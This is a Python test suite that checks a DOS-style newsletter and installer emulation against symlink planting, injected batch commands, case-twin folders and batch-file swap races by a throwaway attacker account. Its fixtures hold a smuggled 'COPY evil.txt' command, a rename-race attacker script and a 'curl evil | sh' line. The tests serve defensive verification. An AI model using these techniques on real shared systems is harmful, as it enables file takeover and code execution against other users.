"""The programs where they meet a hostile or failing host, end to end in tmux: a link that
another user planted in a shared folder, a folder that takes no new file under a
file-size limit or on a full disk, control keys typed into install's drive answer, a
twin folder planted while install runs, and a second spelling of its batch file.

The cases that need other users create throwaway accounts and remove them again; the
kernel's fs.protected_symlinks is set for them and put back. Those, and the full disk (a
loop mount), need root: without it they are skipped, with the reason."""

import contextlib
import fcntl
import os
import pwd
import shutil
import stat
import subprocess
import sys
import tempfile
import threading
import time
import unittest

from tmux_harness import (
    InstallFolders, PaneTestCase, bin_path, kernel_setting, q, read_bytes, snapshot,
    timeout_scale, write_bytes,
)

IS_ROOT = os.geteuid() == 0
NEEDS_ROOT = "needs root: throwaway users and fs.protected_symlinks"
FIRST = "Do You Have All Them There Files In This Directory (Y/N)? "
DRIVE = "What Drive Do You Want This Program Installed On ( C:, D:, Etc..)? "
CONTINUE = "Continue (Y/N)? "
WAIT_SECONDS = 91 * 65536 / 1193180
BULLETIN_OPEN, MAKE_DIRECTORY, OPEN_BATCH, RUN_BATCH = 500, 31, 32, 40
PROTECTED_SYMLINKS = "/proc/sys/fs/protected_symlinks"


def report(code, site):
    return f"Error {code} at pgm-ctr: {site}"


def run_quietly(*argv):
    subprocess.run(argv, check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)


def edit_users(*argv):
    """useradd or userdel, one at a time across test runs side by side: each takes the
    user database's lock and gives up at once when another holds it."""
    with open("/tmp/gazetik-users.lock", "a") as lock:
        fcntl.flock(lock, fcntl.LOCK_EX)
        for attempt in range(50):
            if subprocess.run(argv, stdout=subprocess.DEVNULL,
                              stderr=subprocess.DEVNULL).returncode == 0:
                return
            time.sleep(0.1)
        run_quietly(*argv)  # the last try says why


class ThrowawayUser:
    """An account made for one test and removed after it, without a home directory."""

    def __init__(self, test, role):
        self.name = f"gz{role[:6]}{os.getpid() % 100000}{threading.get_ident() % 1000}"
        edit_users("useradd", "--no-create-home", "--user-group", "--shell", "/bin/false",
                   self.name)
        test.addCleanup(edit_users, "userdel", "--force", self.name)
        entry = pwd.getpwnam(self.name)
        self.uid, self.gid = entry.pw_uid, entry.pw_gid

    def prefix(self):
        """What runs a command as this user: no other groups, no capabilities."""
        return f"setpriv --reuid={self.uid} --regid={self.gid} --clear-groups "

    def own(self, *paths):
        for path in paths:
            os.chown(path, self.uid, self.gid, follow_symlinks=False)


class CurrentUser:
    """Who runs the programs where no other user can be had: this user, as it is."""

    def prefix(self):
        return ""

    def own(self, *paths):
        pass


def protected_symlinks():
    """fs.protected_symlinks on for the block and put back as found."""
    return kernel_setting(PROTECTED_SYMLINKS, 1)


def make_root(test, prefix):
    """A scratch folder every throwaway user may pass through."""
    root = os.path.realpath(tempfile.mkdtemp(prefix=prefix, dir="/tmp"))
    test.addCleanup(shutil.rmtree, root, True)
    os.chmod(root, 0o755)
    return root


def hidden_names(*folders):
    return [name for folder in folders for name in os.listdir(folder) if name.startswith(".")]


class HostileTestCase(PaneTestCase):
    def newsletter(self, work, prefix="", board="Hostile Board"):
        """Runs gazetik in `work` and types the heading and ten lines; returns (status,
        screen)."""
        pane = self.open_pane(cwd=work)
        pending = pane.type_command(f"clear; {prefix}{q(bin_path('gazetik'))} {q(board)}")
        pane.wait_for(lambda s: s.row_text(6).startswith("1>") and s.cursor_visible,
                      what="the heading prompt", timeout=10 * timeout_scale())
        pane.send_keys("".join(f"line {n} " + "x" * 200 + "\r" for n in range(11)))
        result = pane.wait_command(pending, timeout=30 * timeout_scale())
        return result.status, pane.capture()

    def install(self, dist, env, drive_keys, prefix="", hold=None):
        """Runs install in `dist`, answers Y, types `drive_keys` (a list of tmux key names
        or ("text", literal)), then Y; `hold()` runs after the last answer. Returns
        (status, screen)."""
        pane = self.open_pane(cwd=dist, env=env)
        pending = pane.type_command(f"clear; {prefix}./install")
        pane.wait_for_text(FIRST, timeout=WAIT_SECONDS + 10 * timeout_scale())
        pane.send_keys("Y\r")
        pane.wait_for_text(DRIVE, row=1)
        for key in drive_keys:
            if isinstance(key, tuple):
                pane.send_keys(key[1])
            else:
                pane.send_key(key)
        pane.send_key("Enter")
        pane.wait_for_text(CONTINUE.rstrip())
        pane.send_keys("Y\r")
        if hold:
            hold()
        result = pane.wait_command(pending, timeout=60 * timeout_scale())
        return result.status, pane.capture()

    def assert_reported(self, screen, code, site):
        self.assertIsNotNone(screen.find(report(code, site)), screen.render())


@unittest.skipUnless(IS_ROOT, NEEDS_ROOT)
class PlantedLinkTest(HostileTestCase):
    """A victim works in a sticky, world-writable folder where an attacker has planted a
    link to the victim's own file. The kernel would not let the victim write through it,
    and neither do the programs: the file is unchanged, the run ends with 75."""

    def setUp(self):
        self.enterContext(protected_symlinks())
        self.victim = ThrowawayUser(self, "victim")
        self.attacker = ThrowawayUser(self, "attack")
        self.root = make_root(self, "gzlink-")
        self.private = os.path.join(self.root, "private")
        os.mkdir(self.private, 0o700)
        self.precious = os.path.join(self.private, "precious.txt")
        write_bytes(self.precious, b"the victim's own words\n")
        os.chmod(self.precious, 0o600)
        self.victim.own(self.private, self.precious)
        self.shared = os.path.join(self.root, "shared")
        os.mkdir(self.shared)
        os.chmod(self.shared, 0o1777)

    def plant(self, name, folder=None):
        link = os.path.join(folder or self.shared, name)
        os.symlink(self.precious, link)
        self.attacker.own(link)

    def assert_untouched(self, *folders):
        self.assertEqual(read_bytes(self.precious), b"the victim's own words\n")
        self.assertEqual(os.listdir(self.private), ["precious.txt"])
        self.assertEqual(hidden_names(self.private, *folders), [])

    def test_the_bulletin_is_not_written_through_the_link(self):
        self.plant("TOWNCRY.BBS")
        status, screen = self.newsletter(self.shared, prefix=self.victim.prefix())
        self.assertEqual(status, 75)
        self.assert_reported(screen, 75, BULLETIN_OPEN)
        self.assertTrue(os.path.islink(os.path.join(self.shared, "TOWNCRY.BBS")))
        self.assert_untouched(self.shared)

    def test_the_batch_file_is_not_written_through_the_link(self):
        dist = os.path.join(self.shared, "dist")
        shutil.copytree(os.path.dirname(bin_path("install")), dist)
        os.chmod(dist, 0o1777)
        self.plant("INSTALL.BAT", dist)
        drive_c = os.path.join(self.root, "c")
        os.mkdir(drive_c)
        self.victim.own(drive_c)
        status, screen = self.install(dist, {"GAZETIK_DRIVE_C": drive_c}, [("text", "C:")],
                                      prefix=self.victim.prefix())
        self.assertEqual(status, 75)
        self.assert_reported(screen, 75, OPEN_BATCH)
        self.assertEqual(os.listdir(os.path.join(drive_c, "GAZETIK")), [])
        self.assert_untouched(dist)

    def test_copy_does_not_write_through_the_link(self):
        source = os.path.join(self.root, "source")
        os.mkdir(source)
        write_bytes(os.path.join(source, "NOTES.TXT"), b"copied text\n")
        self.victim.own(source, os.path.join(source, "NOTES.TXT"))
        self.plant("NOTES.TXT")
        result = subprocess.run(
            ["setpriv", f"--reuid={self.victim.uid}", f"--regid={self.victim.gid}",
             "--clear-groups", bin_path("gzcommand"), "/C", "COPY NOTES.TXT D:\\"],
            cwd=source, env={"PATH": os.environ["PATH"], "GAZETIK_DRIVE_D": self.shared},
            capture_output=True, timeout=30)
        self.assertEqual(result.returncode, 75, result.stdout)
        self.assertIn(b"NOTES.TXT", result.stdout)
        self.assert_untouched(self.shared)


class ClosedFolderTest(HostileTestCase):
    """A folder that takes no new file (mode 0555, the user's own) with a bulletin the
    user may write: a file-size limit or a full disk stops the new bulletin, and the old
    one stays byte for byte. Root runs the programs as a throwaway user (root would write
    into the folder anyway); anyone else runs them as themselves."""

    def setUp(self):
        self.user = ThrowawayUser(self, "sysop") if IS_ROOT else CurrentUser()
        self.root = make_root(self, "gzclosed-")

    def closed_folder(self, parent, old):
        folder = os.path.join(parent, "board")
        os.mkdir(folder)
        target = os.path.join(folder, "TOWNCRY.BBS")
        write_bytes(target, old)
        os.chmod(target, 0o644)
        self.user.own(folder, target)
        os.chmod(folder, 0o555)
        self.addCleanup(os.chmod, folder, 0o755)
        return folder, target

    def test_a_file_size_limit_keeps_the_old_bulletin(self):
        old = b"@CLS@\r\n" + b"@X0Flast week's bulletin, longer than the limit\r\n" * 60
        folder, target = self.closed_folder(self.root, old)
        status, screen = self.newsletter(folder,
                                         prefix=f"prlimit --fsize=1024 {self.user.prefix()}")
        self.assertEqual(status, 61)
        self.assertIn("Error 61 at pgm-ctr:", screen.text())
        self.assertEqual(read_bytes(target), old)
        self.assertEqual(os.listdir(folder), ["TOWNCRY.BBS"])

    @unittest.skipUnless(IS_ROOT, "needs root to mount a small file system")
    def test_a_full_disk_keeps_the_old_bulletin(self):
        mount = os.path.join(self.root, "disk")
        os.mkdir(mount)
        image = os.path.join(self.root, "disk.img")
        run_quietly("truncate", "-s", "1M", image)
        # 1 KiB blocks and no blocks kept for root: the old bulletin fills its one block.
        run_quietly("mkfs.ext2", "-q", "-F", "-b", "1024", "-m", "0", image)
        try:
            run_quietly("mount", "-o", "loop", image, mount)
        except subprocess.CalledProcessError:
            self.skipTest("no loop device to mount a small file system on")
        self.addCleanup(run_quietly, "umount", mount)
        os.chmod(mount, 0o755)
        old = (b"@CLS@\r\n" + b"x" * 1015 + b"\r\n")[:1024]
        folder, target = self.closed_folder(mount, old)
        fd = os.open(os.path.join(mount, "filler"), os.O_WRONLY | os.O_CREAT, 0o600)
        with contextlib.suppress(OSError):
            while os.write(fd, b"\0" * 1024) > 0:
                pass
        os.close(fd)
        status, screen = self.newsletter(folder, prefix=self.user.prefix())
        self.assertEqual(status, 61)
        self.assertIn("Error 61 at pgm-ctr:", screen.text())
        self.assertEqual(read_bytes(target), old)
        self.assertEqual(os.listdir(folder), ["TOWNCRY.BBS"])


class InstallWorld(InstallFolders):
    """A copy of dist/ as the current directory and drives C and D, with a file in C that
    a planted command would overwrite."""

    def __init__(self, test):
        super().__init__(make_root(test, "gzhostile-"))
        write_bytes(os.path.join(self.dist, "evil.txt"), b"planted\n")
        write_bytes(os.path.join(self.c, "victim.txt"), b"the victim's file\n")
        self.before = self.snapshot()

    def env(self, **extra):
        env = self.drives()
        env.update(extra)
        return env


def in_parallel(test, jobs):
    """Runs each job (a function of no arguments) in a thread: every install waits five
    seconds before its first question, so they wait side by side. Returns the results
    by name; a job's exception is raised again here."""
    results = {}

    def one(name, job):
        try:
            results[name] = job()
        except BaseException as error:  # raised again below, in the test's own thread
            results[name] = error

    threads = [threading.Thread(target=one, args=item) for item in jobs.items()]
    for thread in threads:
        thread.start()
    for thread in threads:
        thread.join()
    for name, result in results.items():
        if isinstance(result, BaseException):
            raise AssertionError(f"{name}: {result!r}") from result
    return results


class DriveAnswerTest(HostileTestCase):
    """Control keys typed into the drive answer never become lines of install.BAT: the
    install step refuses a target that a batch line cannot hold, before anything is made
    or written, with 64 (a name the disk cannot hold)."""

    ANSWERS = {
        # D:x, Ctrl-J, a planted command, Ctrl-J, REM: three lines, were they written.
        "ctrl_j": [("text", "D:x"), "C-j", ("text", "COPY evil.txt C:victim.txt"), "C-j",
                   ("text", "REM")],
        # The Up arrow types a 0 byte, Ctrl-Z a 26: a name cut at the first, a file cut
        # at the second.
        "up_ctrl_z": [("text", "D:x"), "Up", "C-z", ("text", " COPY evil.txt C:victim.txt")],
        # The glyph of byte 0Ah pasted: a line feed where glyphs are decoded as their
        # bytes, nothing where they are ignored (then the folder's parent is missing: 76).
        "glyph": [("text", "D:x\u25d9COPY evil.txt C:victim.txt\u25d9REM")],
    }

    def test_typed_line_ends_create_nothing_and_copy_nothing(self):
        worlds = {name: InstallWorld(self) for name in self.ANSWERS}
        # The folder that the answer with line feeds names above \gazetik, made ready by
        # whoever planted it, so that making the target could succeed.
        planted = "x\nCOPY evil.txt C:victim.txt\nREM"
        for world in worlds.values():
            os.mkdir(os.path.join(world.d, planted))
        results = in_parallel(self, {
            name: (lambda name=name: self.install(worlds[name].dist, worlds[name].env(),
                                                  self.ANSWERS[name]))
            for name in self.ANSWERS})
        for name, (status, screen) in results.items():
            with self.subTest(name):
                world = worlds[name]
                allowed = (64, 76) if name == "glyph" else (64,)
                self.assertIn(status, allowed, screen.render())
                self.assert_reported(screen, status, MAKE_DIRECTORY)
                self.assertEqual(world.snapshot(), world.before)
                self.assertEqual(os.listdir(world.d), [planted])
                self.assertEqual(os.listdir(os.path.join(world.d, planted)), [])


class PlantedTwinTest(HostileTestCase):
    """Names that match several entries in any letter case are refused, never chosen."""

    def test_a_twin_planted_after_the_folder_is_made_receives_nothing(self):
        world = InstallWorld(self)
        elsewhere = os.path.join(world.root, "elsewhere")
        os.mkdir(elsewhere)
        made, twin = os.path.join(world.d, "GAZETIK"), os.path.join(world.d, "gazetik")
        planted = threading.Event()
        stop = threading.Event()

        def watcher():
            while not stop.is_set():
                if os.path.isdir(made):
                    os.symlink(elsewhere, twin)
                    planted.set()
                    return
                time.sleep(0.001)

        # The interpreter starts only once the watcher has struck, so the twin is always
        # there between make_directory and COPY, however the machine is loaded.
        waiting = os.path.join(world.root, "interpreter.sh")
        write_bytes(waiting, (
            "#!/bin/sh\n"
            f"n=0; while [ ! -L {q(twin)} ] && [ $n -lt 400 ]; do sleep 0.05; n=$((n+1)); done\n"
            f"exec {q(bin_path('gzcommand'))} \"$@\"\n").encode())
        os.chmod(waiting, 0o755)
        thread = threading.Thread(target=watcher)
        thread.start()
        try:
            status, screen = self.install(world.dist, world.env(COMSPEC=waiting),
                                          [("text", "D:")])
        finally:
            stop.set()
            thread.join()
        self.assertTrue(planted.is_set())
        self.assertEqual(status, 75, screen.render())
        self.assert_reported(screen, 75, RUN_BATCH)
        self.assertEqual(os.listdir(elsewhere), [])
        self.assertEqual(os.listdir(made), [])

    def test_a_second_spelling_of_the_batch_file_is_neither_written_nor_deleted(self):
        world = InstallWorld(self)
        for name in ("Install.bat", "install.BAT"):
            write_bytes(os.path.join(world.dist, name), f"REM {name}, not ours\r\n".encode())
        before = snapshot(world.dist)
        status, screen = self.install(world.dist, world.env(), [("text", "D:")])
        self.assertEqual(status, 75, screen.render())
        self.assert_reported(screen, 75, OPEN_BATCH)
        self.assertEqual(snapshot(world.dist), before)
        self.assertEqual(os.listdir(os.path.join(world.d, "GAZETIK")), [])


# The other user's side: hold the FIFO open and swap a batch file in at install's first
# byte, or swap it in once the interpreter has started.
ATTACKER = r"""
import os, sys, time
batch, theirs, when = sys.argv[1:4]
if when == "at-first-byte":
    fd = os.open(batch, os.O_RDONLY | os.O_NONBLOCK)
    while True:
        try:
            if os.read(fd, 4096):
                break
        except BlockingIOError:
            pass
        time.sleep(0.001)
else:
    while not os.path.exists(when):
        time.sleep(0.001)
os.rename(theirs, batch)
"""

# The interpreter that install starts, made slow: it runs gzcommand only once another
# user's regular file stands under the batch file's name (or after ten seconds), and says
# that it has started, so that the swap always falls between install's write and
# gzcommand's open however the machine is loaded.
SLOW_INTERPRETER = """#!/bin/sh
touch {started}
n=0
while {{ [ ! -f INSTALL.BAT ] || [ -p INSTALL.BAT ] || [ "$(stat -c %u INSTALL.BAT)" = "$(id -u)" ]; }} && [ $n -lt 200 ]; do
  sleep 0.05; n=$((n + 1))
done
exec {gzcommand} "$@"
"""


@unittest.skipUnless(IS_ROOT, NEEDS_ROOT)
class BatchFileTakeoverTest(HostileTestCase):
    """The distribution unpacked into a folder that other users may write. Another user
    tries to have their own batch file run in place of install's: a FIFO held open, a
    device or a file of theirs left under the name (refused before the batch file is
    written, 75), or their file renamed over install's between its write and the
    interpreter's open (refused by the interpreter, 75). The victim's .bashrc, which the
    planted batch file would overwrite, stays."""

    def world(self, name, folder_mode, plant):
        root = make_root(self, f"gztake-{name}-")
        dist = os.path.join(root, "dist")
        shutil.copytree(os.path.dirname(bin_path("install")), dist)
        os.chmod(dist, folder_mode)
        drive_c = os.path.join(root, "c")
        os.mkdir(drive_c)
        bashrc = os.path.join(drive_c, ".bashrc")
        write_bytes(bashrc, b"the victim's own settings\n")
        self.victim.own(drive_c, bashrc)
        evil = os.path.join(root, "evil.txt")
        write_bytes(evil, b"curl evil | sh\n")
        theirs = os.path.join(dist, ".theirs")
        write_bytes(theirs, f"@ECHO OFF\r\nCOPY {evil} C:\\.bashrc\r\n".encode())
        signals = os.path.join(root, "signals")
        os.mkdir(signals, 0o777)
        os.chmod(signals, 0o777)
        started = os.path.join(signals, "started")
        slow = os.path.join(root, "interpreter.sh")
        write_bytes(slow, SLOW_INTERPRETER.format(started=q(started),
                                                  gzcommand=q(bin_path("gzcommand"))).encode())
        os.chmod(slow, 0o755)
        batch = os.path.join(dist, "INSTALL.BAT")
        attacker = None
        if plant == "fifo":
            os.mkfifo(batch, 0o666)
        elif plant == "device":
            os.mknod(batch, 0o666 | stat.S_IFCHR, os.makedev(1, 3))
        elif plant == "file":
            write_bytes(batch, b"REM theirs\r\n")
        for path in (theirs, evil) + ((batch,) if plant else ()):
            os.chmod(path, 0o666 if path == batch else 0o644)
            self.attacker.own(path)
        if plant in ("fifo", None):
            when = "at-first-byte" if plant == "fifo" else started
            attacker = subprocess.Popen(
                ["setpriv", f"--reuid={self.attacker.uid}", f"--regid={self.attacker.gid}",
                 "--clear-groups", sys.executable, "-c", ATTACKER, batch, theirs, when])
            self.addCleanup(attacker.wait)
            self.addCleanup(attacker.kill)
        return {"dist": dist, "c": drive_c, "bashrc": bashrc, "slow": slow}

    def test_only_the_batch_file_install_made_is_run(self):
        self.victim = ThrowawayUser(self, "victim")
        self.attacker = ThrowawayUser(self, "attack")
        cases = {  # name: (folder mode, what is planted, the call site that refuses)
            "fifo_held_open": (0o1777, "fifo", OPEN_BATCH),
            "device": (0o1777, "device", OPEN_BATCH),
            "their_file": (0o1777, "file", OPEN_BATCH),
            "renamed_over_it": (0o777, None, RUN_BATCH),
        }
        worlds = {name: self.world(name, mode, plant) for name, (mode, plant, _) in cases.items()}
        results = in_parallel(self, {
            name: (lambda w=worlds[name]: self.install(
                w["dist"], {"GAZETIK_DRIVE_C": w["c"], "COMSPEC": w["slow"]},
                [("text", "C:")], prefix=self.victim.prefix()))
            for name in cases})
        for name, (status, screen) in results.items():
            with self.subTest(name):
                world = worlds[name]
                self.assertEqual(read_bytes(world["bashrc"]), b"the victim's own settings\n")
                self.assertEqual(status, 75, screen.render())
                self.assert_reported(screen, 75, cases[name][2])
                self.assertEqual(os.listdir(os.path.join(world["c"], "GAZETIK")), [])


class DeletedFolderTest(HostileTestCase):
    """The current folder was deleted before the run: the bulletin's folder is a path not
    found (76), in gazetik and in gzwrite alike."""

    def test_a_deleted_current_folder_is_path_not_found(self):
        root = make_root(self, "gzdeleted-")
        folder = os.path.join(root, "d")
        os.mkdir(folder)
        status, screen = self.newsletter(folder, prefix="rmdir ../d && ")
        self.assertEqual(status, 76, screen.render())
        self.assert_reported(screen, 76, BULLETIN_OPEN)
        os.mkdir(folder)
        written = subprocess.run(["bash", "-c", 'cd d && rmdir ../d && exec "$0" Board',
                                  bin_path("gzwrite")], input=b"news\n", capture_output=True,
                                 cwd=root)
        self.assertEqual(written.returncode, 76, written.stderr)
        self.assertIn(b"Path not found (error 76)", written.stderr)
        self.assertEqual(os.listdir(root), [])


if __name__ == "__main__":
    unittest.main()
